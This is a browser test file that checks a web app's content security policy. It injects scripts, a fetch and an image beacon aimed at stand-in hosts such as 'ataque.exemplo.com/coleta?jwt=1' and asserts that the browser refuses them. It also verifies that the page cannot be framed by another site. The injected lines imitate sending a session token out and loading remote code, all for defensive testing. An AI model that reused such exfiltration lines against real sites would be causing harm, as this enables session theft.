/*
 * Drives a real browser against the served page to show that its content security policy holds.
 * The first test tries four ways of running or sending something from inside the page and gathers
 * the refusals the browser reports. The second reads the policy out of the HTML, compares it with
 * the response headers, then has another site try to frame the page.
 */
import { expect, test } from './fixtures';

test('an injected script can neither load code from elsewhere nor send the session out', async ({
  page,
}) => {
  await page.goto('/');
  await expect(page.getByRole('heading', { level: 1 })).toBeVisible();

  const refused = await page.evaluate(async () => {
    const elsewhere = 'http://127.0.0.1:1';
    // Each refusal once per policy: the page's own and the one the backend sends with it.
    const violations = new Set<string>();
    // The listener is in place before the first attempt, or early refusals would be missed. With
    // fewer than four distinct refusals this promise never settles and the test ends by timeout.
    const seen = new Promise<void>((resolve) => {
      document.addEventListener('securitypolicyviolation', (event) => {
        violations.add(`${event.effectiveDirective} ${event.blockedURI}`);
        if (violations.size === 4) resolve();
      });
    });
    const script = document.createElement('script');
    script.src = `${elsewhere}/ataque.js`;
    document.head.append(script);
    const inline = document.createElement('script');
    inline.textContent = 'window.inlineRan = true';
    document.head.append(inline);
    void fetch(`${elsewhere}/coleta`, { method: 'POST', body: 'jwt' }).catch(() => undefined);
    new Image().src = `http://ataque.exemplo.com/coleta?jwt=1`;
    await seen;
    return {
      violations: [...violations].sort(),
      inlineRan: (window as { inlineRan?: boolean }).inlineRan === true,
    };
  });
  expect(refused).toEqual({
    violations: [
      'connect-src http://127.0.0.1:1/coleta',
      'img-src http://ataque.exemplo.com/coleta?jwt=1',
      'script-src-elem http://127.0.0.1:1/ataque.js',
      'script-src-elem inline',
    ],
    inlineRan: false,
  });
});

test('the backend sends the release page with its policy, and no other site can frame it', async ({
  page,
  request,
}) => {
  const response = await request.get('/tips');
  const html = await response.text();
  // If the page has no such meta tag, the policy is undefined and the next check fails.
  const policy = /http-equiv="Content-Security-Policy"\s+content="([^"]*)"/.exec(html)?.[1];
  expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval';");
  // Browsers ignore frame-ancestors in a meta tag, so only the header can carry it.
  expect(response.headers()['content-security-policy']).toBe(`${policy}; frame-ancestors 'none'`);
  expect(response.headers()['x-frame-options']).toBe('DENY');

  const elsewhere = 'http://outro-site.exemplo/';
  await page.route(elsewhere, (route) =>
    route.fulfill({ contentType: 'text/html', body: `<iframe src="${response.url()}"></iframe>` }),
  );
  await page.goto(elsewhere);
  // The browser shows its own error page in the frame instead of the app.
  await expect.poll(() => page.frames()[1]?.url()).toBe('chrome-error://chromewebdata/');
});
